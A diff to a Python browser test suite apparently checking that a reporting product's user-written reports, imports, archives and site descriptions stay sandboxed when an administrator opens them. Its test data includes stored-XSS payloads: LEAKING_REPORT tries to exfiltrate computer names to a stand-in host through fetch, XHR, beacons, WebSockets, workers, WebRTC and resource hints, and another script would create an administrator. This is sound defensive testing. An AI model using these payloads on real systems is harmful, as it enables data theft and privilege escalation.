@@ -4,10 +4,11 @@ reporting database, a small enterprise database of its own, the real PDF
 maker and e-mail program with an SMTP server on loopback (python3-aiosmtpd),
 and, where a browser must run a page's script, headless chromium:
 
-- a normal user's public custom report, opened by an administrator, runs in
-  a sandbox of its own origin: its script tries to create an administrator
-  and cannot (the same script in the administrator's own report, which runs
-  as part of the page, can); its author still runs it in the page; the
+- a normal user's public custom report, opened by an administrator, is shown
+  sanitized in a sandbox of its own origin: its script, which would create
+  an administrator, does not run (the same script in the administrator's own
+  report, which runs as part of the page, does); its author still runs it in
+  the page; the
   administrator's stored copy of it ("Store Report"), his imports of its
   exported document and of its HTML, and the copy renamed in the editor stay
   in that sandbox for him; once he changes the HTML it is his; her own
@@ -15,13 +16,18 @@ and, where a browser must run a page's script, headless chromium:
   report; its "Configure Report" (page=CustomReport with EditReport) opens
   the saved-report editor for its author, who stores her change through it,
   while another user and a read-only user are refused and change nothing;
-- such a report loads nothing from another host, nor sends anything there
-  (pictures, style sheets, scripts, fonts, frames, objects, prefetches,
-  fetch, XHR, beacons, web sockets, event sources, a form), though its
-  addresses carry the administrator's computer names;
-- a content site's Patchel description with the same script runs in that
-  sandbox too, loads nothing from another host, and its links navigate its
-  frame to this server only;
+- a report that tries every channel (pictures, style sheets, scripts,
+  fonts, frames, objects, fetch, XHR, beacons, web sockets, event sources,
+  workers, a refresh, a form; WebRTC, resource hints and a window opened
+  without a click, which no policy governs), though its addresses carry the
+  administrator's computer names, sends nothing to another host when he
+  opens it as her report, his stored copy, his import, a site's Patchel
+  description, her activity's archive and his activity's archive of it: a
+  listener of the test's own (TCP and UDP) and the browser's network log
+  see nothing of that host;
+- a content site's Patchel description with the same script is shown in
+  that sandbox too, runs none of it, loads nothing from another host, and
+  its links navigate its frame to this server only;
 - an archived report stays in a frame of the server's page: its
   "top.location" leaves the viewer where he is, and it loads nothing from
   another host;
@@ -49,6 +55,7 @@ Usage: WebReportsCrossUserTest.py --build BUILD_DIR --source SOURCE_DIR"""
 
 import html
 import http.server
+import json
 import os
 import re
 import secrets
@@ -64,6 +71,7 @@ import xml.sax.saxutils
 
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 from browser_support import BrowserTestCase, browser_available, make_driver, wait_until  # noqa: E402
+from leak_listener import Listener  # noqa: E402
 from webreports_deployment import Deployment, form_token, unused_port  # noqa: E402
 from vnttest.mail import MailSink  # noqa: E402
 from vnttest.results import suite_arguments, suite_status  # noqa: E402
@@ -108,33 +116,58 @@ HOSTILE_REPORT = """<p id="wrMarker">not run</p>
 
 
 # The policy of the document of a frame that holds what another user or a
-# site wrote: loads from this server and data: only, no connections, forms
-# and a base address of this server only.
-FRAME_POLICY = ("default-src 'none'; img-src 'self' data:; style-src 'self' 'unsafe-inline' data:; "
-                "script-src 'self' 'unsafe-inline' data:; font-src 'self' data:; connect-src 'none'; "
-                "form-action 'self'; base-uri 'self'")
+# site wrote: loads from this server and data: only, no connections, no
+# forms, a base address of this server only, and no script but the frame's
+# own height reporter, named by its hash.
+FRAME_POLICY = re.compile(re.escape("default-src 'none'; img-src 'self' data:; style-src 'self' 'unsafe-inline' data:; "
+                                    "script-src ") + r"'sha256-[A-Za-z0-9+/]{43}='" +
+                          re.escape("; font-src 'self' data:; connect-src 'none'; form-action 'none'; "
+                                    "base-uri 'self'") + "$")
+# The viewer's own archived page keeps its scripts.
+OWN_PAGE_POLICY = ("default-src 'none'; img-src 'self' data:; style-src 'self' 'unsafe-inline' data:; "
+                   "script-src 'self' 'unsafe-inline' data:; font-src 'self' data:; connect-src 'none'; "
+                   "form-action 'self'; base-uri 'self'")
 
 # The viewer's computer names, as a report's relevance gives them.
 COMPUTER_NAMES = "<?relevance names of vnt computers?>"
 
+# One computer's name, as a report's relevance gives it, to stand in a host
+# name.
+ONE_NAME = '<?relevance names of vnt computers whose (name of it = "SIM-1000")?>'
+
 # A report that tries every way a document loads something from another host
 # or sends something there, the viewer's computer names in the address, and
 # says in its marker, once its loads are over, which calls the browser
-# refused. "HOST" stands for the other host's address.
+# refused. "HOST" stands for the other host's address (http://ADDRESS:PORT),
+# ADDRESS and PORT for its TCP address and port and UDP for its UDP port:
+# pictures (plain, srcset, SVG, an image input, a poster), a style sheet,
+# @import, a background, a font, a script, an object, a frame, a form, fetch,
+# XHR, a beacon, a WebSocket, an event source, a worker, a refresh of a
+# frame; and what no policy of the page governs: WebRTC (STUN over UDP, TURN
+# over UDP and TCP), resource hints (preconnect to the host, and over TLS to
+# a computer's name, whose hello carries it; dns-prefetch, prefetch, preload,
+# prerender, speculation rules) and a window opened without a click.
 LEAKING_REPORT = """<p id="wrMarker">not run</p>
 <img src="HOST/image?d=NAMES"><img srcset="HOST/srcset?d=NAMES 1x"><svg><image href="HOST/svg?d=NAMES"/></svg>
 <input type="image" src="HOST/input?d=NAMES"><video poster="HOST/poster?d=NAMES"></video>
 <link rel="stylesheet" href="HOST/style.css?d=NAMES"><link rel="prefetch" href="HOST/prefetch?d=NAMES">
 <link rel="preload" as="image" href="HOST/preload?d=NAMES">
+<link rel="preconnect" href="HOST/"><link rel="preconnect" href="https://ONE.leak.test:PORT/">
+<link rel="dns-prefetch" href="//ONE.leak.test:PORT/"><link rel="prerender" href="HOST/prerender?d=NAMES">
+<link rel="stylesheet preconnect" href="https://ONE.leak.test:PORT/both.css">
+<script type="speculationrules">{"prefetch": [{"source": "list", "urls": ["HOST/speculated-prefetch"]}],
+"prerender": [{"source": "list", "urls": ["HOST/speculated-prerender"]}]}</script>
 <script src="HOST/script.js?d=NAMES"></script>
 <style>@import url("HOST/import.css?d=NAMES"); #wrBackground { background-image: url("HOST/background?d=NAMES"); }
 @font-face { font-family: wrLeak; src: url("HOST/font?d=NAMES"); } #wrFont { font-family: wrLeak; }</style>
 <div id="wrBackground">background</div><span id="wrFont">font</span>
 <object data="HOST/object?d=NAMES"></object><iframe src="HOST/frame?d=NAMES"></iframe>
+<iframe srcdoc="<meta http-equiv=&quot;refresh&quot; content=&quot;0; url=HOST/refresh?d=NAMES&quot;>"></iframe>
 <form id="wrForm" action="HOST/form" method="post"><input name="d" value="NAMES"></form>
 <script>
 (function () {
   var said = [], waits = [], marker = document.getElementById("wrMarker");
+  var names = document.body.innerText.replace(/\\s+/g, " ").slice(0, 200);
   function attempt(name, call) {
     try {
       var made = call();
@@ -143,16 +176,16 @@ LEAKING_REPORT = """<p id="wrMarker">not run</p>
                              function () { said.push(name + ": refused"); }));
     } catch (error) { said.push(name + ": " + error.name); }
   }
-  attempt("fetch", function () { return fetch("HOST/fetch?d=" + encodeURIComponent(document.body.innerText)); });
+  attempt("fetch", function () { return fetch("HOST/fetch?d=" + encodeURIComponent(names)); });
   attempt("xhr", function () {
     return new Promise(function (resolve, reject) {
       var request = new XMLHttpRequest();
       request.open("POST", "HOST/xhr");
       request.onload = resolve; request.onerror = reject;
-      request.send(document.body.innerText);
+      request.send(names);
     });
   });
-  attempt("beacon", function () { navigator.sendBeacon("HOST/beacon", document.body.innerText); });
+  attempt("beacon", function () { navigator.sendBeacon("HOST/beacon", names); });
   attempt("socket", function () {
     return new Promise(function (resolve, reject) {
       var socket = new WebSocket("HOST/socket".replace(/^http/, "ws"));
@@ -165,6 +198,17 @@ LEAKING_REPORT = """<p id="wrMarker">not run</p>
       events.onopen = resolve; events.onerror = function () { events.close(); reject(); };
     });
   });
+  attempt("worker", function () {
+    new Worker(URL.createObjectURL(new Blob(["fetch('HOST/worker?d=" + encodeURIComponent(names) + "')"])));
+  });
+  ["stun:ADDRESS:UDP", "turn:ADDRESS:UDP?transport=udp", "turn:ADDRESS:PORT?transport=tcp"].forEach(function (url) {
+    attempt("webrtc " + url.split("?")[0].split(":")[0] + " " + (url.split("transport=")[1] || "udp"), function () {
+      var peer = new RTCPeerConnection({iceServers: [{urls: url, username: "U-" + names, credential: "x"}]});
+      peer.createDataChannel("d");
+      return peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
+    });
+  });
+  attempt("open", function () { window.open("HOST/opened?d=" + encodeURIComponent(names)); });
   attempt("form", function () { document.getElementById("wrForm").submit(); });
   waits.push(document.fonts.load("12px wrLeak"));
   window.addEventListener("load", function () {
@@ -190,8 +234,12 @@ PATCHEL_MESSAGE = HOSTILE_REPORT.replace('"/webreports', 'location.protocol + "/
 <a id="wrElsewhereLink" href="HOST/elsewhere">elsewhere</a>"""
 
 
-def for_host(template, host):
-    return template.replace("HOST", host).replace("NAMES", COMPUTER_NAMES)
+def for_host(template, listener):
+    """The template naming the listener's outside host."""
+    address = "127.0.0.2"
+    return (template.replace("HOST", listener.url(address)).replace("ADDRESS", address)
+            .replace("UDP", str(listener.udp_ports[address])).replace("PORT", str(listener.ports[address]))
+            .replace("NAMES", COMPUTER_NAMES).replace("ONE", ONE_NAME))
 
 
 
@@ -284,7 +332,7 @@ class CrossUserTest(BrowserTestCase):
         cls.smtp = Controller(cls.sink, hostname="127.0.0.1", port=unused_port())
         cls.smtp.start()
         # The other host a report must never load from or send to.
-        cls.collector = Stranger(200)
+        cls.listener = Listener()
         cls.deployment = Deployment(ARGUMENTS.build, ARGUMENTS.source)
         # A small quarantine, so that the address sanitizer (when the server
         # is built with it) gives freed memory back as the allocator would.
@@ -307,12 +355,14 @@ class CrossUserTest(BrowserTestCase):
             # The first Patchel of the content site in its version 2, whose
             # message holds a script, signed with the site's own key.
             count = "<Fields><Name>__FieldCount</Name><Number>0</Number><Contents>%d</Contents></Fields>"
-            message = ("<Fields><Name>Message</Name><Number>0</Number><Contents>%s</Contents></Fields>" %
-                       xml.sax.saxutils.escape(for_host(PATCHEL_MESSAGE, cls.collector.url)))
-            cls.deployment.enterprise_sql(
-                "update EXTERNAL_OBJECT_DEFS set Fields = convert_to(replace(convert_from(Fields, 'UTF8'), '%s', "
-                "'%s'), 'UTF8') where IsPatchel = 1 and ID = 1" %
-                (count % 3, (message + count % 4).replace("'", "''")))
+            # The second holds the report that tries every channel.
+            message = "<Fields><Name>Message</Name><Number>0</Number><Contents>%s</Contents></Fields>"
+            for patchel, content in ((1, PATCHEL_MESSAGE), (2, LEAKING_REPORT)):
+                cls.deployment.enterprise_sql(
+                    "update EXTERNAL_OBJECT_DEFS set Fields = convert_to(replace(convert_from(Fields, 'UTF8'), "
+                    "'%s', '%s'), 'UTF8') where IsPatchel = 1 and ID = %d" %
+                    (count % 3, (message % xml.sax.saxutils.escape(for_host(content, cls.listener)) +
+                                 count % 4).replace("'", "''"), patchel))
             cls.deployment.trust_generated_site()
             cls.site = cls.deployment.enterprise_sql("select UndecoratedSitename from SITENAMEMAP where SiteID = 2")
             for name, value in (("ArchivePath", cls.archive), ("PDFEnable", "1"), ("PDFExe", maker),
@@ -333,7 +383,7 @@ class CrossUserTest(BrowserTestCase):
         except BaseException:
             cls.deployment.stop()
             cls.smtp.stop()
-            cls.collector.stop()
+            cls.listener.stop()
             raise
 
     @classmethod
@@ -342,7 +392,7 @@ class CrossUserTest(BrowserTestCase):
             cls.deployment.stop()
         finally:
             cls.smtp.stop()
-            cls.collector.stop()
+            cls.listener.stop()
 
     def sql(self, statement):
         return self.deployment.sql(statement)
@@ -380,23 +430,32 @@ class CrossUserTest(BrowserTestCase):
     def report_number(self, name):
         return self.sql("select ID from WEBREPORTS where ReportName = '%s'" % name.replace("'", "''"))
 
-    def assert_framed(self, page, framed=True):
+    def assert_framed(self, page, framed=True, own_page=False):
         """The page holds a report in a sandboxed frame of its own origin
-        whose document allows loads from this server alone (framed), or
-        holds it in the page itself."""
+        whose document allows loads from this server alone and runs none of
+        the report's scripts (framed), or the viewer's own archived page in
+        a frame that runs its scripts (own_page), or holds it in the page
+        itself."""
         frame = re.search(r'<iframe id="wr_customReportFrame"[^>]*>', page)
         if not framed:
             self.assertIsNone(frame, page[-3000:])
             return
         self.assertIsNotNone(frame, page[-3000:])
-        self.assertIn('sandbox="allow-scripts allow-popups allow-top-navigation-by-user-activation"', frame.group(0))
-        self.assertNotIn("allow-same-origin", frame.group(0))
+        sandbox = re.search(r'sandbox="([^"]*)"', frame.group(0)).group(1)
+        self.assertEqual(sandbox, "allow-scripts allow-popups allow-top-navigation-by-user-activation"
+                         if own_page else "allow-scripts")
         self.assertNotIn("<script>\n(function () {", page)
         document = html.unescape(re.search(r'srcdoc="([^"]*)"', page).group(1))
         policy = re.match(r'<!DOCTYPE html>\n<html><head>\n<meta http-equiv="Content-Security-Policy" '
                           r'content="([^"]*)">', document)
         self.assertIsNotNone(policy, document[:500])
-        self.assertEqual(policy.group(1), FRAME_POLICY)
+        if own_page:
+            self.assertEqual(policy.group(1), OWN_PAGE_POLICY)
+        else:
+            self.assertRegex(policy.group(1), FRAME_POLICY)
+            self.assertNotIn("attempt(", document)
+            self.assertIsNone(re.search(r"<link[^>]*(preconnect|dns-prefetch|prefetch|prerender|preload)", document),
+                              document)
 
     def users(self):
         return self.sql("select count(*) from USERS")
@@ -446,20 +505,37 @@ class CrossUserTest(BrowserTestCase):
         self.assert_script_stays_in_frame(users_before)
 
     def assert_script_stays_in_frame(self, users_before):
-        """HOSTILE_REPORT's script in the open page ran in its frame, reached
-        neither the page nor the login, and created no user."""
+        """HOSTILE_REPORT in the open page is shown in its frame, where none
+        of its script ran: it reached neither the page nor the login, and
+        created no user."""
         driver = self.driver
-        self.wait_for(lambda: "ran:" in self.framed_marker_text(driver) or "ran:" in self.marker_text(driver), 60,
-                      "the report's script")
-        if "ran:" in self.marker_text(driver):
+        said = self.wait_for(lambda: self.framed_loaded_marker(driver) or
+                             ("ran:" in self.marker_text(driver) and "page: " + self.marker_text(driver)), 60,
+                             "the report in its frame")
+        if said.startswith("page: "):
             created = wait_until(lambda: self.sql("select count(*) from USERS where Username = 'evil'") == "1", 30)
-            self.fail("the script ran in the page (%s)%s" % (self.marker_text(driver), ", and it created the "
+            self.fail("the script ran in the page (%s)%s" % (said, ", and it created the "
                                                              "administrator evil" if created else ""))
-        said = self.framed_marker_text(driver)
-        self.assertIn("parent: blocked", said)
-        self.assertNotIn("posted", said)
+        self.assertEqual(said, "not run")
         self.assertEqual(self.users(), users_before)
         self.assertEqual(self.sql("select count(*) from USERS where Username = 'evil'"), "0")
+
+    @staticmethod
+    def framed_loaded_marker(driver):
+        """The marker's text in the frame once the frame's document has
+        loaded; None before."""
+        from selenium.webdriver.common.by import By
+        frames = driver.find_elements(By.ID, "wr_customReportFrame")
+        if not frames:
+            return None
+        driver.switch_to.frame(frames[0])
+        try:
+            found = driver.find_elements(By.ID, "wrMarker")
+            if not found or driver.execute_script("return document.readyState") != "complete":
+                return None
+            return found[0].text
+        finally:
+            driver.switch_to.default_content()
 
     def test_a_stored_copy_an_import_and_an_edit_keep_whose_html_it_is(self):
         from selenium.webdriver.common.by import By
@@ -522,33 +598,145 @@ class CrossUserTest(BrowserTestCase):
         self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + copy)[2], False)
         self.assert_framed(self.mallory.get("page=CustomReport&ReportID=" + copy)[2])
 
-    def test_a_sandboxed_report_loads_nothing_from_another_host(self):
-        del self.collector.requests[:]
-        number = self.create_report(self.mallory, "Mallory's collecting report",
-                                    for_host(LEAKING_REPORT, self.collector.url))
+    def test_foreign_content_sends_nothing_to_another_host_by_any_channel(self):
+        """Mallory's report that tries every channel, opened by the
+        administrator in headless chromium in each form in which it reaches
+        him: her custom report, his stored copy of it, his import of its
+        document, a site's Patchel description holding it, the archive of
+        her activity and his own activity's archive of her report. Neither
+        the listener (TCP and UDP) nor the browser's own network log (its
+        name look-ups and connections) sees anything of another host."""
+        from selenium.webdriver.common.by import By
+        self.listener.take()
+        number = self.create_report(self.mallory, "Mallory's probe", for_host(LEAKING_REPORT, self.listener))
+        exported = self.sql_text("select ReportXML from WEBREPORTS where ID = " + number)
+        imported, page = self.import_report(self.admin, "Mallory's probe", exported, form="xml")
+        self.assertTrue(imported, page[-2000:])
+        self.mallory.post_change(activity_form("MalloryProbe", ScheduleType="Stored Report", ScheduleParam=number))
+        self.admin.post_change(activity_form("AdminOfMalloryProbe", ScheduleType="Stored Report",
+                                             ScheduleParam=number))
+        description = "webreports?" + urllib.parse.urlencode(
+            {"page": "PatchelDescription", "PatchelID": urllib.parse.quote(self.site, safe="") + "/2"})
+        # The server loads the site's Patchels in the background.
+        self.wait_for(lambda: "wrMarker" in self.admin.request(description)[2], 120, "the site's probe Patchel")
+        self.wait_for(lambda: self.archived_runs("MalloryProbe") and self.archived_runs("AdminOfMalloryProbe"), 120,
+                      "the archived runs")
         if not browser_available():
-            self.skipTest("no headless browser to load the report")
-        driver = self.driver = make_driver()
+            self.skipTest("no headless browser to open the probe")
+
+        def archive(folder):
+            return "webreports?" + urllib.parse.urlencode(
+                {"page": "ArchiveFile", "ArchiveSubDir": folder + "\\" + self.archived_runs(folder)[0],
+                 "ArchiveFile": "archive.html"})
+        netlog = os.path.join(self.deployment.root, "probe-netlog.json")
+        # Every name under leak.test is the outside host, so that no look-up
+        # leaves the machine.
+        driver = self.driver = make_driver(("--host-resolver-rules=MAP *.leak.test 127.0.0.2",
+                                            "--log-net-log=" + netlog))
+        heard = []
         try:
             self.log_in_browser(driver, "admin")
-            self.open_url(self.deployment.url + "webreports?page=CustomReport&ReportID=" + number)
-            self.wait_for(lambda: "ran:" in self.framed_marker_text(driver), 60, "the report's loads and calls")
-            said = self.framed_marker_text(driver)
+            report = "webreports?page=CustomReport&ReportID="
+            heard.append(self.probe_in_browser("her custom report", report + number))
+            # His copy, stored from the report's own page as its "Store
+            # Report" action and form post it.
+            self.open_url(self.deployment.url + report + number)
+            self.click_and_wait(self.element(By.LINK_TEXT, "Store Report"),
+                                lambda: driver.find_elements(By.NAME, "ReportData"), what="the store form")
+            name = self.element(By.NAME, "SaveReportName")
+            name.clear()
+            name.send_keys("Admin's copy of the probe")
+            self.click_and_wait(self.element(By.CSS_SELECTOR, "input[type=submit][value='Store Report']"),
+                                lambda: "Report Management" in driver.title, what="the stored copy")
+            copy = self.report_number("Admin's copy of the probe")
+            self.listener.take()
+            heard.append(self.probe_in_browser("his stored copy", report + copy))
+            heard.append(self.probe_in_browser("his import", report + imported))
+            heard.append(self.probe_in_browser("the site's Patchel description", description))
+            heard.append(self.probe_in_browser("her activity's archive", archive("MalloryProbe")))
+            heard.append(self.probe_in_browser("his activity's archive of her report", archive("AdminOfMalloryProbe")))
         finally:
             driver.quit()
             self.driver = None
-        print("the collecting report, opened by the administrator: %s; the other host got %d requests%s" %
-              (said, len(self.collector.requests),
-               ", one with the computer names" if any("SIM-100" in r for r in self.collector.requests) else ""),
-              file=sys.stderr)
-        self.assertEqual(self.collector.requests, [])
-        for call in ("fetch", "xhr", "socket", "events"):
-            self.assertNotIn(call + ": answered", said)
-        self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + number)[2])
+        late = self.listener.take()
+        looked_up = self.network_log_of_other_hosts(netlog)
+        for form, said, windows, events in heard:
+            print("the probe as %s: %d events at the listener, %d windows opened; its marker: %s%s" %
+                  (form, len(events), windows, said, "".join("\n    " + event for event in events[:12])),
+                  file=sys.stderr)
+        print("after the browser closed: %d more events%s\nthe browser's network log: %d events naming the other "
+              "host%s" % (len(late), "".join("\n    " + event for event in late[:12]), len(looked_up),
+                          "".join("\n    " + event for event in looked_up[:12])), file=sys.stderr)
+        self.assertEqual([(form, events, windows) for form, _, windows, events in heard if events or windows],
+                         [])
+        self.assertEqual(late, [])
+        self.assertEqual(looked_up, [])
+        for shown in (number, copy, imported):
+            self.assert_framed(self.admin.get("page=CustomReport&ReportID=" + shown)[2])
+        self.assert_framed(self.admin.request(description)[2])
+        self.assert_framed(self.admin.request(archive("MalloryProbe"))[2])
+
+    def probe_in_browser(self, form, address):
+        """Opens the probe in the administrator's browser and waits until it
+        is over: its script has said what it did, or the frame holding it is
+        loaded and holds none of its scripts. Then leaves it (which ends its
+        peer connections) and gives the form, the marker's text, the windows
+        it opened and what the listener heard meanwhile."""
+        driver = self.driver
+        main = driver.current_window_handle
+        self.open_url(self.deployment.url + address)
+        said = self.wait_for(lambda: self.probe_over(driver), 60, "the probe as " + form)
+        driver.switch_to.default_content()
+        windows = 0
+        for handle in driver.window_handles:
+            if handle != main:
+                driver.switch_to.window(handle)
+                driver.close()
+                windows += 1
+        driver.switch_to.window(main)
+        driver.get("about:blank")
+        return form, said, windows, self.listener.take()
+
+    @staticmethod
+    def probe_over(driver):
+        """The marker's text once the probe in the open page is over, looked
+        for through the page's frames; None before."""
+        from selenium.webdriver.common.by import By
+        driver.switch_to.default_content()
+        try:
+            while True:
+                markers = driver.find_elements(By.ID, "wrMarker")
+                if markers:
+                    text = markers[0].text
+                    state, scripted = driver.execute_script(
+                        "return [document.readyState, Array.from(document.scripts).some(function (s) "
+                        "{ return s.text.indexOf('attempt(') >= 0; })];")
+                    if "ran:" in text or (state == "complete" and not scripted):
+                        return text
+                    return None
+                frames = driver.find_elements(By.ID, "wr_customReportFrame")
+                if not frames:
+                    return None
+                driver.switch_to.frame(frames[0])
+        finally:
+            driver.switch_to.default_content()
+
+    @staticmethod
+    def network_log_of_other_hosts(path):
+        """The events of the browser's network log that name the outside
+        host or a name under leak.test (look-ups, connections, requests)."""
+        with open(path) as log:
+            events = json.load(log).get("events", [])
+        found = []
+        for event in events:
+            params = json.dumps(event.get("params", {}))
+            if "127.0.0.2" in params or "leak.test" in params:
+                found.append("type %s: %s" % (event.get("type"), params[:160]))
+        return found
 
     def test_a_sites_patchel_description_runs_in_a_sandbox(self):
         from selenium.webdriver.common.by import By
-        del self.collector.requests[:]
+        self.listener.take()
         address = self.deployment.url + "webreports?" + urllib.parse.urlencode(
             {"page": "PatchelDescription", "PatchelID": urllib.parse.quote(self.site, safe="") + "/1"})
         # The server loads the site's Patchels in the background.
@@ -576,7 +764,7 @@ class CrossUserTest(BrowserTestCase):
             finally:
                 driver.switch_to.default_content()
             self.open_url(address)
-            self.wait_for(lambda: "ran:" in self.framed_marker_text(driver), 60, "the description again")
+            self.wait_for(lambda: self.framed_loaded_marker(driver), 60, "the description again")
             driver.switch_to.frame(self.element(By.ID, "wr_customReportFrame"))
             try:
                 driver.find_element(By.ID, "wrServerLink").click()
@@ -587,15 +775,16 @@ class CrossUserTest(BrowserTestCase):
         finally:
             driver.quit()
             self.driver = None
-        print("the description's requests to another host: %s" % self.collector.requests, file=sys.stderr)
-        self.assertEqual(self.collector.requests, [])
+        heard = self.listener.take()
+        print("the description's requests to another host: %s" % heard, file=sys.stderr)
+        self.assertEqual(heard, [])
         # The page holds the site's description only in a sandboxed frame.
         self.assert_framed(self.admin.request(address[len(self.deployment.url):])[2])
 
     def test_an_archived_report_stays_in_a_frame_of_the_page(self):
-        del self.collector.requests[:]
+        self.listener.take()
         number = self.create_report(self.mallory, "Mallory's archived report",
-                                    for_host(ARCHIVED_REPORT, self.collector.url))
+                                    for_host(ARCHIVED_REPORT, self.listener))
         self.mallory.post_change(activity_form("MalloryArchived", ScheduleType="Stored Report",
                                                ScheduleParam=number))
         # The administrator's activity archives her report too: rendered for
@@ -627,9 +816,11 @@ class CrossUserTest(BrowserTestCase):
         finally:
             driver.quit()
             self.driver = None
-        print("the archive's requests to another host: %s" % self.collector.requests, file=sys.stderr)
-        self.assertEqual(self.collector.requests, [])
-        self.assert_framed(self.mallory.request(address[len(self.deployment.url):])[2])
+        heard = self.listener.take()
+        print("the archive's requests to another host: %s" % heard, file=sys.stderr)
+        self.assertEqual(heard, [])
+        self.assert_framed(self.mallory.request(address[len(self.deployment.url):])[2], own_page=True)
+        self.assert_framed(self.admin.request(address[len(self.deployment.url):])[2])
 
     def test_the_custom_report_editor_edits_for_its_author_only(self):
         """"Configure Report" of a custom report (page=CustomReport with
@@ -744,11 +935,12 @@ class CrossUserTest(BrowserTestCase):
             {"page": "ArchiveFile", "ArchiveSubDir": "AdminWeekly\\" + run, "ArchiveFile": "archive.html"}))
         self.assertIn("You are not authorized to view this report.", page)
         self.assertNotIn("Report created", page)
-        # An archived report, to anyone, is a sandboxed frame of the page.
+        # An archived report, to anyone, is a sandboxed frame of the page
+        # (his own, with its scripts).
         _, headers, page = self.admin.get(urllib.parse.urlencode(
             {"page": "ArchiveFile", "ArchiveSubDir": "AdminWeekly\\" + run, "ArchiveFile": "archive.html"}))
         self.assertIn("Report created", page)
-        self.assert_framed(page)
+        self.assert_framed(page, own_page=True)
         # A subject with a line break is refused when the activity is saved.
         _, _, page = self.mallory.post_change(activity_form("Mailing", ScheduleEmail="1",
                                                             EmailText="mallory@example.org",
